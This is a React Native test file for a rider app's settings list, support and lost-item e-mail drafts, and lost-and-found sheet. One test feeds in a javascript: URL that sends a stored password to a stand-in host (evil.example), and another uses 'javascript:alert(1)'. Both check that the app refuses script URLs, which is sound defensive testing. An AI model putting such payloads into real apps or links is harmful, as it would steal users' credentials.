import GorhomBottomSheet from '@gorhom/bottom-sheet';
import { act, fireEvent, screen, waitFor, within } from '@testing-library/react-native';
import * as WebBrowser from 'expo-web-browser';
import { Linking } from 'react-native';

import { tallwickConfig } from '@/config/clients/tallwick/config';
import type { ClientConfiguration, SysParams } from '@/config/types';
import { getAppVersionAndBuildNumber } from '@/core/platform/deviceInfo';
import { getPlatformName, getVersionLine } from '@/core/platform/platformName';
import { copyText } from '@/core/platform/clipboard';
import { composeEmail } from '@/core/platform/mail';
import { ScreenNames } from '@/navigation/ScreenNames';
import { aClient, RIDER } from '@test/fixtures';
import { renderStack } from '@test/render';
import { setUpBackendServer } from '@test/server';

import CustomItemScreen from './CustomItemScreen';
import EmailAppSupportScreen from './EmailAppSupportScreen';
import SettingsListScreen from './SettingsListScreen';

jest.mock('@/core/platform/push');
jest.mock('@/core/platform/mail');
jest.mock('@/core/platform/clipboard');
// The opener itself runs: the in-app browser and the system's opener stand in below.
jest.mock('expo-web-browser', () => ({ WebBrowserPresentationStyle: {}, openBrowserAsync: jest.fn(async () => ({ type: 'opened' })) }));
jest.mock('@/core/platform/deviceInfo');
jest.mock('@/core/platform/platformName');

setUpBackendServer();

beforeEach(() => {
  jest.clearAllMocks();
  jest.mocked(getAppVersionAndBuildNumber).mockReturnValue('3.1.0 (57)');
  jest.mocked(getVersionLine).mockReturnValue('3.1.0 (57)');
  jest.mocked(getPlatformName).mockReturnValue('iOS');
  jest.mocked(composeEmail).mockResolvedValue('composed');
  jest.mocked(copyText).mockResolvedValue(true);
  canOpenURL = jest.spyOn(Linking, 'canOpenURL').mockResolvedValue(true);
  openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
});
afterEach(() => jest.restoreAllMocks());

const openInAppBrowser = jest.mocked(WebBrowser.openBrowserAsync);
let canOpenURL: jest.SpyInstance;
let openURL: jest.SpyInstance;

const openList = (sysParams: SysParams = {}, client?: ClientConfiguration) =>
  renderStack({
    screens: { [ScreenNames.SETTINGS_LIST]: SettingsListScreen },
    standIns: [ScreenNames.PROFILE, ScreenNames.RIDE_HISTORY, ScreenNames.CUSTOM_SETTING_ITEM],
    signedIn: true,
    user: RIDER,
    sysParams,
    client,
  });

/**
 * Reads the accessibility labels in render order, so an expected value includes the subtitle as
 * well as the title, as in 'Service Area, Northfield'.
 */
const rowTitles = () => screen.getAllByTestId(/^settings-row-/).map((row) => row.props.accessibilityLabel as string);

describe('SettingsListScreen', () => {
  test('a single area: the rows in order, arrows only on profile and history, the product line last', async () => {
    await openList({ rider_lost_item_enabled: true, rider_call_url: 'tel:+19705550199' });
    expect(rowTitles()).toEqual(['My Profile', 'Ride History', 'Lost & Found', 'Call Us', 'Email App Support']);
    const arrows = screen.getAllByTestId('forward-arrow');
    expect(arrows).toHaveLength(2);
    expect(within(screen.getByTestId('settings-row-profile')).getByTestId('forward-arrow')).toBeOnTheScreen();
    expect(within(screen.getByTestId('settings-row-ride-history')).getByTestId('forward-arrow')).toBeOnTheScreen();
    expect(screen.getByText('Halcyra')).toBeOnTheScreen();
    expect(screen.getByText('v3.1.0 (57)')).toBeOnTheScreen();

    fireEvent.press(screen.getByTestId('settings-row-call'));
    expect(openURL).toHaveBeenCalledWith('tel:+19705550199');
  });

  // The test above passes an address with no name parameter and still gets 'Call Us', so an absent
  // name and an empty one differ: the empty one removes the row.
  test.each([
    ['a call name without an address', { rider_call_name: 'Call the desk' }],
    ['an address without a name', { rider_call_name: '', rider_call_url: 'tel:+19705550199' }],
  ])('no call row for %s', async (_case, params) => {
    await openList(params);
    expect(rowTitles()).toEqual(['My Profile', 'Ride History', 'Email App Support']);
  });

  test('several areas: the area row comes first with the active city and opens the area sheet', async () => {
    const { store } = await openList({}, aClient());
    expect(rowTitles()[0]).toBe('Service Area, Northfield');
    fireEvent.press(screen.getByTestId('settings-row-service-area'));
    // The sheet is not part of this stack, so the store flag is what shows that the press asked
    // for it.
    expect(store.getState().app.isServiceAreaBottomSheetActive).toBe(true);
  });

  test.each([
    ['its header', 'Lift status'],
    ['its title, without a header', undefined],
  ])('a custom entry opens its page titled with %s', async (_case, header) => {
    const params: SysParams = {
      rider_more_custom_item_1_title: 'Lifts',
      rider_more_custom_item_1_subtitle: 'Open today',
      rider_more_custom_item_1_url: 'https://example.com/lifts',
    };
    // The key is left out altogether in the second case, so the page title has to come from the
    // entry's title, 'Lifts'.
    if (header) params.rider_more_custom_item_1_header = header;
    const { currentScreen, currentParams } = await openList(params);
    // The button's name is the row's joined label, which also proves that the subtitle parameter
    // reached the row.
    fireEvent.press(screen.getByRole('button', { name: 'Lifts, Open today' }));
    expect(currentScreen()).toBe(ScreenNames.CUSTOM_SETTING_ITEM);
    expect(currentParams()).toEqual({ title: header ?? 'Lifts', url: 'https://example.com/lifts' });
  });
});

describe('support e-mail', () => {
  const lines = (text: string) => text.split('\n');

  test('the support e-mail goes to the help address with the account block, the subject from the area or the app', async () => {
    await openList({ rider_help_email: 'help@tallwick.example' });
    fireEvent.press(screen.getByTestId('settings-row-support-email'));
    const [draft] = jest.mocked(composeEmail).mock.calls[0];
    expect(draft.recipient).toBe('help@tallwick.example');
    expect(draft.subject).toBe(`${tallwickConfig.appName} App Help`);
    expect(draft.chooser).toEqual({
      title: `${tallwickConfig.appName} App Help`,
      message: 'Which app would you like to open?',
      cancelLabel: 'Cancel',
    });
    expect(lines(draft.body)).toEqual([
      'Please describe your problem:',
      '',
      '',
      '',
      '',
      'We need the info below to identify your account. Please do not modify..',
      '----------',
      'Name: Ann Lee',
      'Email: ann@example.com',
      'Phone: +19705550100',
      'Version: 3.1.0 (57) iOS',
      'Service Area: Tallwick',
    ]);
    await waitFor(() => expect(composeEmail).toHaveBeenCalledTimes(1));
    expect(openInAppBrowser).not.toHaveBeenCalled();
  });

  test('without any mail application the help page opens instead', async () => {
    jest.mocked(composeEmail).mockResolvedValue('noMailApp');
    await openList({ rider_help_subject: 'Help!', rider_help_url: 'https://tallwick.example/help' });
    fireEvent.press(screen.getByTestId('settings-row-support-email'));
    expect(jest.mocked(composeEmail).mock.calls[0][0].subject).toBe('Help!');
    await waitFor(() =>
      expect(openInAppBrowser).toHaveBeenCalledWith('https://tallwick.example/help', expect.any(Object)),
    );
  });

  test('a help address that is no web page is refused and the rider told so', async () => {
    jest.mocked(composeEmail).mockResolvedValue('noMailApp');
    const { store } = await openList({ rider_help_url: 'javascript:fetch("//evil.example/"+localStorage.getItem("user.password"))' });
    fireEvent.press(screen.getByTestId('settings-row-support-email'));
    await waitFor(() => expect(store.getState().app.error).toBe('Sorry, the requested url is not supported.'));
    expect(openInAppBrowser).not.toHaveBeenCalled();
    expect(openURL).not.toHaveBeenCalled();
  });
});

describe('an e-mail no mail application was seen to take (the web)', () => {
  const draftSheet = () => screen.getByTestId('email-draft-sheet');

  test('shows the address, the subject and the message unsent, each copied by its own "Copy"; no help page opens', async () => {
    jest.mocked(composeEmail).mockResolvedValue('unconfirmed');
    await openList({ rider_help_email: 'help@tallwick.example', rider_help_url: 'https://tallwick.example/help' });
    fireEvent.press(screen.getByTestId('settings-row-support-email'));
    const [draft] = jest.mocked(composeEmail).mock.calls[0];

    const sheet = await waitFor(draftSheet);
    expect(within(sheet).getByText('Your e-mail to us')).toBeOnTheScreen();
    expect(within(sheet).getByText(/nothing has been sent/)).toBeOnTheScreen();
    expect(within(sheet).getByTestId('email-draft-recipient')).toHaveTextContent('help@tallwick.example');
    expect(within(sheet).getByTestId('email-draft-subject')).toHaveTextContent(`${tallwickConfig.appName} App Help`);
    expect(within(sheet).getByTestId('email-draft-body')).toHaveProp('children', draft.body);

    await act(async () => fireEvent.press(within(sheet).getByRole('button', { name: 'Copy the message' })));
    expect(copyText).toHaveBeenLastCalledWith(draft.body);
    expect(within(sheet).getByTestId('email-draft-copied-body')).toHaveTextContent('Copied');
    await act(async () => fireEvent.press(within(sheet).getByRole('button', { name: 'Copy the address' })));
    expect(copyText).toHaveBeenLastCalledWith('help@tallwick.example');
    await act(async () => fireEvent.press(within(sheet).getByRole('button', { name: 'Copy the subject' })));
    expect(copyText).toHaveBeenLastCalledWith(`${tallwickConfig.appName} App Help`);
    expect(openInAppBrowser).not.toHaveBeenCalled();
  });

  test('a clipboard the browser refuses tells the rider to copy by hand', async () => {
    jest.mocked(composeEmail).mockResolvedValue('unconfirmed');
    jest.mocked(copyText).mockResolvedValue(false);
    await openList({ rider_help_email: 'help@tallwick.example' });
    fireEvent.press(screen.getByTestId('settings-row-support-email'));
    const sheet = await waitFor(draftSheet);
    await act(async () => fireEvent.press(within(sheet).getByRole('button', { name: 'Copy the address' })));
    expect(within(sheet).getByText(/Select the text and copy it yourself/)).toBeOnTheScreen();
    expect(within(sheet).queryByTestId('email-draft-copied-recipient')).toBeNull();
  });

  test('the link tries the mail application again with the same e-mail; the sheet goes once one takes it', async () => {
    jest.mocked(composeEmail).mockResolvedValueOnce('unconfirmed').mockResolvedValueOnce('unconfirmed').mockResolvedValue('composed');
    await openList({ rider_help_email: 'help@tallwick.example' });
    fireEvent.press(screen.getByTestId('settings-row-support-email'));
    const sheet = await waitFor(draftSheet);
    const [draft] = jest.mocked(composeEmail).mock.calls[0];

    await act(async () => fireEvent.press(within(sheet).getByRole('link', { name: 'Open in my mail app' })));
    expect(jest.mocked(composeEmail).mock.calls[1][0]).toBe(draft);
    expect(screen.getByTestId('email-draft-sheet')).toBeOnTheScreen();

    await act(async () => fireEvent.press(within(sheet).getByRole('link', { name: 'Open in my mail app' })));
    await waitFor(() => expect(screen.queryByTestId('email-draft-sheet')).not.toBeOnTheScreen());
  });

  test('an unsent lost-item e-mail takes the place of the lost-and-found sheet', async () => {
    jest.mocked(composeEmail).mockResolvedValue('unconfirmed');
    await openList({ rider_lost_item_enabled: true, rider_lost_item_email: 'lost@tallwick.example' });
    fireEvent.press(screen.getByTestId('settings-row-lost-and-found'));
    fireEvent.press(within(screen.getByTestId('lost-and-found-sheet')).getByRole('button', { name: 'Email Us' }));

    const sheet = await waitFor(draftSheet);
    expect(within(sheet).getByTestId('email-draft-recipient')).toHaveTextContent('lost@tallwick.example');
    await waitFor(() => expect(screen.queryByTestId('lost-and-found-sheet')).not.toBeOnTheScreen());
  });
});

describe('EmailAppSupportScreen', () => {
  test('its name, four questions and the button that composes the support e-mail', async () => {
    await renderStack({ screens: { [ScreenNames.EMAIL_APP_SUPPORT]: EmailAppSupportScreen }, signedIn: true, user: RIDER });
    // The name is for screen readers only: the page shows no title.
    expect(screen.getAllByRole('header').map((header) => header.props.children)).toEqual([
      'Email App Support',
      'Question of a ride missing?',
      'Lost an item?',
      'Forgot password?',
      "Driver didn't show up?",
    ]);
    fireEvent.press(screen.getByRole('button', { name: 'Email App Support' }));
    expect(jest.mocked(composeEmail).mock.calls[0][0].subject).toBe(`${tallwickConfig.appName} App Help`);
  });
});

describe('LostAndFoundBottomSheet', () => {
  const openSheet = async (params: SysParams) => {
    const view = await openList({ rider_lost_item_enabled: true, ...params });
    fireEvent.press(screen.getByTestId('settings-row-lost-and-found'));
    return view;
  };
  const sheetHeight = () =>
    screen.UNSAFE_getAllByType(GorhomBottomSheet).find((sheet) => within(sheet).queryByTestId('lost-and-found-sheet'))?.props
      .snapPoints[0];

  test('with no address the sheet is 162 points and holds only the title and the policy', async () => {
    await openSheet({});
    const sheet = screen.getByTestId('lost-and-found-sheet');
    expect(within(sheet).getByText('Lost an item?')).toBeOnTheScreen();
    expect(within(sheet).getByText("Let us know and we'll do our best to help track it down.")).toBeOnTheScreen();
    expect(within(sheet).queryAllByRole('button')).toHaveLength(0);
    expect(sheetHeight()).toBe(162);
  });

  test('with the e-mail only it is 230 points with "Email Us", which composes the lost-item e-mail', async () => {
    await openSheet({ rider_lost_item_email: 'lost@tallwick.example' });
    expect(sheetHeight()).toBe(230);
    const sheet = screen.getByTestId('lost-and-found-sheet');
    expect(within(sheet).getAllByRole('button').map((b) => b.props.accessibilityLabel)).toEqual(['Email Us']);
    fireEvent.press(within(sheet).getByRole('button', { name: 'Email Us' }));
    const [draft] = jest.mocked(composeEmail).mock.calls[0];
    expect(draft).toEqual(
      expect.objectContaining({
        recipient: 'lost@tallwick.example',
        subject: 'Lost and Found',
        chooser: { title: 'Lost and Found', message: 'Which app would you like to open?', cancelLabel: 'Cancel' },
      }),
    );
    expect(draft.body.split('\n').slice(0, 9)).toEqual([
      'Please describe your lost item:',
      '',
      '',
      'When and where did you lose your item:',
      '',
      '',
      '',
      'We need the info below to identify your account. Please do not modify.',
      '----------',
    ]);
  });

  test.each([
    ['cannot be opened', 'tel:+19705550199', () => canOpenURL.mockResolvedValue(false), 'Sorry, there was an error opening the requested url.'],
    ['cannot even be asked about', 'tel:+19705550199', () => canOpenURL.mockRejectedValue(new Error('no')), 'Sorry, the requested url is not supported.'],
    ['is a script', 'javascript:alert(1)', () => undefined, 'Sorry, the requested url is not supported.'],
  ])('an address that %s shows why, and the sheet stays', async (_case, callUrl, arrange, message) => {
    arrange();
    const { store } = await openSheet({
      rider_lost_item_call_url: callUrl,
      rider_lost_item_custom_url: 'https://tallwick.example/lost',
      rider_lost_item_custom_title: 'Report online',
    });
    expect(sheetHeight()).toBe(298);
    await act(async () => {
      fireEvent.press(screen.getByRole('button', { name: 'Call Us' }));
    });
    expect(store.getState().app.error).toBe(message);
    expect(openURL).not.toHaveBeenCalled();
    expect(screen.getByRole('button', { name: 'Report online' })).toBeOnTheScreen();
  });
});

describe('CustomItemScreen', () => {
  test('the page of the entry, with a loading view until it has loaded', async () => {
    await renderStack({
      screens: { [ScreenNames.CUSTOM_SETTING_ITEM]: CustomItemScreen },
      history: [{ name: ScreenNames.CUSTOM_SETTING_ITEM, params: { title: 'Lifts', url: 'https://example.com/lifts' } }],
      signedIn: true,
    });
    const page = screen.getByLabelText('Lifts');
    expect(page).toHaveProp('source', { uri: 'https://example.com/lifts' });
    expect(screen.getByRole('progressbar')).toBeOnTheScreen();
    fireEvent(page, 'loadEnd');
    expect(screen.queryByRole('progressbar')).toBeNull();
  });
});
